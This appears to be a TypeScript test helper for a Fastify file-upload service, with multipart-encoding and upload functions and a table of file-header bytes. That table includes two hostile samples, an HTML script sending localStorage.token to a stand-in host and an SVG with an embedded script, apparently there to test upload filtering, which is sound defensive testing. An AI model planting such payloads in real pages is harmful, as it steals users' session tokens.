// Multipart bodies for `inject`, encoded by the same FormData a browser uses.

import type { FastifyInstance } from 'fastify';

export type Part = string | { bytes: Uint8Array; filename: string; type: string };

export async function multipart(parts: [string, Part][]) {
  const form = new FormData();
  for (const [name, part] of parts) {
    if (typeof part === 'string') form.append(name, part);
    else
      form.append(
        name,
        new File([new Uint8Array(part.bytes)], part.filename, { type: part.type }),
        part.filename,
      );
  }
  const request = new Request('http://localhost/', { method: 'POST', body: form });
  return {
    headers: { 'content-type': request.headers.get('content-type')! },
    payload: Buffer.from(await request.arrayBuffer()),
  };
}

/** The leading bytes of each kind of file, enough for the platform to recognise it. */
export const fileStarts = {
  jpeg: new Uint8Array([0xff, 0xd8, 0xff, 0xe0, 0x00, 0x10, 0x4a, 0x46, 0x49, 0x46, 0x00, 0x01]),
  png: new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0x00, 0x00, 0x00, 0x0d]),
  mp4: new Uint8Array([0x00, 0x00, 0x00, 0x18, 0x66, 0x74, 0x79, 0x70, 0x6d, 0x70, 0x34, 0x32]),
  mp3: new Uint8Array([0x49, 0x44, 0x33, 0x04, 0x00, 0x00, 0x00, 0x00, 0x00, 0x00]),
  aac: new Uint8Array([0xff, 0xf1, 0x50, 0x80, 0x02, 0x1f, 0xfc]),
  html: new TextEncoder().encode('<html><script>fetch("//x/?t="+localStorage.token)</script>'),
  svg: new TextEncoder().encode('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>'),
};

/** Uploads one file at `url` as the caller with `token`, and answers the address the platform gave. */
export async function uploaded(
  app: FastifyInstance,
  url: string,
  token: string,
  file: Part = { bytes: fileStarts.jpeg, filename: 'image1.jpg', type: 'image/jpeg' },
): Promise<string> {
  const form = await multipart([
    ['file1', file],
    ['files_count', '1'],
  ]);
  const reply = await app.inject({ method: 'POST', url: `${url}?access_token=${token}`, ...form });
  const address: unknown = reply.json().message?.urls?.[0];
  if (typeof address !== 'string') throw new Error(`no upload at ${url}: ${reply.body}`);
  return address;
}
